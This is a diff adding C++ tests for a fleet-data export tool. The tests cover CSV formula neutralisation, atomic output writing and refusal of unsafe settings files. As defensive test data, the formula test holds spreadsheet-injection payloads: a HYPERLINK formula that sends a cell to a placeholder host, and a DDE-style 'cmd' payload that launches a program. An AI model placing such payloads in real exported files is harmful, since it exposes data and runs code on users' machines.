@@ -2,6 +2,7 @@
 #include "VorelVersion.h"
 #include "db/Database.h"
 #include "db/Query.h"
+#include <QDir>
 #include <QFile>
 #include <QJsonArray>
 #include <QJsonDocument>
@@ -9,7 +10,11 @@
 #include <QProcess>
 #include <QRegularExpression>
 #include <QTemporaryDir>
+#include <csignal>
+#include <functional>
 #include <gtest/gtest.h>
+#include <sys/resource.h>
+#include <sys/stat.h>
 
 namespace {
 
@@ -65,10 +70,12 @@ protected:
         check.setParams({"SERVER NAME=" + server->conninfo("postgres")});
     }
 
+    // `inChild` runs in the tool's process before it starts (limits, signals).
     static Saida run(const QStringList& arguments, const QProcessEnvironment& extra = {}, bool withConninfo = true,
-                   const QStringList& unset = {})
+                   const QStringList& unset = {}, std::function<void()> inChild = {}, int waitMs = 60000)
     {
         QProcess process;
+        if (inChild) process.setChildProcessModifier(inChild);
         QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
         // Settings the developer's own account or the workstation might hold stay out of the test.
         env.insert("HOME", home.path());
@@ -81,7 +88,11 @@ protected:
         QStringList args = arguments;
         if (withConninfo) args << "--conninfo" << server->conninfo("vorel_admin");
         process.start(VOREL_AFERICAO, args);
-        process.waitForFinished(60000);
+        if (!process.waitForFinished(waitMs)) {
+            process.kill();
+            process.waitForFinished();
+            return {-2, {}, "still running after " + QByteArray::number(waitMs) + " ms"};
+        }
         return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1, process.readAllStandardOutput(),
                 process.readAllStandardError()};
     }
@@ -375,6 +386,104 @@ TEST_F(AfericaoExportTest, TakesTheHostsSettingsFromTheEnvironmentOrTheSettingsF
     r = run({"export", "--company", "1", "--scope", "all", "--format", "json"}, fromFile, false, {"VOREL_ROLE_PASSWORD"});
     ASSERT_EQ(r.status, 0) << r.err.toStdString();
     EXPECT_EQ(idsOfJson(r.out), expectedIds(1, 0, {}));
+}
+
+// A text cell a spreadsheet would run as a formula starts with an apostrophe
+// in the CSV; numbers stay numbers, and JSON keeps the text as stored.
+TEST_F(AfericaoExportTest, SpreadsheetFormulasInTextCellsAreNeutralised)
+{
+    const QString id = QString::number(expectedIds(1, 0, {}).first());
+    // The text columns the row shows: three of the measurement, and the
+    // carrier's name through its own table.
+    struct Caso { const char* coluna; const char* tabela; const char* chave; QString gravado, csv; };
+    const char* const medicao = "vorel_fro.equipamento_ctl_temperatura";
+    const Caso casos[] = {
+        {"nome_motorista", medicao, "id_equipamento_ctl_temperatura = :id",
+         "=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")"},
+        {"observacao", medicao, "id_equipamento_ctl_temperatura = :id", "\t=1+1", "'\t=1+1"},
+        {"marca_equipamento_frio", medicao, "id_equipamento_ctl_temperatura = :id", "@SUM(1+1)*cmd|' /C calc'!A0",
+         "'@SUM(1+1)*cmd|' /C calc'!A0"},
+        {"razao_transportadora", "vorel_ven.transportadora",
+         "sequencial_transportadora = (select sequencial_transportadora from vorel_fro.equipamento_ctl_temperatura "
+         "where id_equipamento_ctl_temperatura = :id)",
+         "-2+3", "'-2+3"},
+    };
+    TQuery grava;
+    grava.DatabaseName = "Check";
+    for (const Caso& c : casos) {
+        const QString coluna = QString(c.coluna) == "razao_transportadora" ? "razao_social" : c.coluna;
+        grava.SQL.setText(QStringLiteral("update %1 set %2 = :v where %3").arg(c.tabela, coluna, c.chave));
+        grava.ParamByName("v").setAsString(c.gravado);
+        grava.ParamByName("id").setAsInteger(id.toInt());
+        grava.ExecSQL();
+    }
+    // A negative number is no formula: it stays a number.
+    grava.SQL.setText("update vorel_fro.equipamento_ctl_temperatura set temperatura_veiculo = -18.5 "
+                      "where id_equipamento_ctl_temperatura = :id");
+    grava.ParamByName("id").setAsInteger(id.toInt());
+    grava.ExecSQL();
+    const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
+    ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
+    const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
+    ASSERT_EQ(records.size(), 2);
+    const QStringList& header = records[0];
+    for (const Caso& c : casos) EXPECT_EQ(records[1][header.indexOf(c.coluna)], c.csv) << c.coluna;
+    EXPECT_EQ(records[1][header.indexOf("temperatura_veiculo")], "-18.5");
+
+    const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
+    ASSERT_EQ(json.status, 0) << json.err.toStdString();
+    const QJsonObject row = QJsonDocument::fromJson(json.out).array().at(0).toObject();
+    for (const Caso& c : casos) EXPECT_EQ(row[c.coluna].toString(), c.gravado) << c.coluna;
+    EXPECT_EQ(row["temperatura_veiculo"].toDouble(), -18.5);
+}
+
+// --output writes the file whole or not at all: a disk that fills up (a file
+// size limit here) is an error and leaves nothing behind.
+TEST_F(AfericaoExportTest, OutputIsWrittenWholeOrNotAtAll)
+{
+    QTemporaryDir dir;
+    const QString arquivo = dir.filePath("export.csv");
+    const Saida inteira = run({"export", "--company", "1", "--scope", "all", "--output", arquivo});
+    ASSERT_EQ(inteira.status, 0) << inteira.err.toStdString();
+    EXPECT_TRUE(inteira.out.isEmpty());
+    QFile escrito(arquivo);
+    ASSERT_TRUE(escrito.open(QIODevice::ReadOnly));
+    EXPECT_EQ(escrito.readAll(), run({"export", "--company", "1", "--scope", "all"}).out);
+    escrito.close();
+    QFile::remove(arquivo);
+
+    const Saida cheio = run({"export", "--company", "1", "--scope", "all", "--output", arquivo}, {}, true, {}, [] {
+        const rlimit limite{1024, 1024};
+        setrlimit(RLIMIT_FSIZE, &limite);
+        signal(SIGXFSZ, SIG_IGN);
+    });
+    EXPECT_EQ(cheio.status, 2);
+    EXPECT_TRUE(cheio.err.contains("cannot write")) << cheio.err.toStdString();
+    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList()) << "a part of a file was left";
+}
+
+// The settings file must be a regular file of a sane size: a FIFO in its place
+// is refused at once, a huge file without being read.
+TEST_F(AfericaoExportTest, ASettingsFileThatIsNoRegularFileOrTooLargeIsRefused)
+{
+    QTemporaryDir dir;
+    const QString fifo = dir.filePath("fifo.ini"), grande = dir.filePath("grande.ini");
+    ASSERT_EQ(mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
+    QFile f(grande);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    ASSERT_TRUE(f.resize(300LL * 1024 * 1024));
+    f.close();
+    struct Caso { QString caminho; const char* mensagem; };
+    for (const Caso& c : {Caso{fifo, "não é um arquivo comum"}, Caso{grande, "maior que"}}) {
+        QProcessEnvironment env;
+        env.insert("VOREL_SETTINGS", c.caminho);
+        const Saida r = run({"export", "--company", "1"}, env, false, {}, [] {
+            const rlimit memoria{512LL * 1024 * 1024, 512LL * 1024 * 1024};
+            setrlimit(RLIMIT_AS, &memoria);
+        }, 10000);
+        EXPECT_EQ(r.status, 2) << c.caminho.toStdString() << ": " << r.err.toStdString();
+        EXPECT_TRUE(QString::fromUtf8(r.err).contains(QString::fromUtf8(c.mensagem))) << r.err.toStdString();
+    }
 }
 
 TEST_F(AfericaoExportTest, DueAndDriftPrintTheFleetRows)
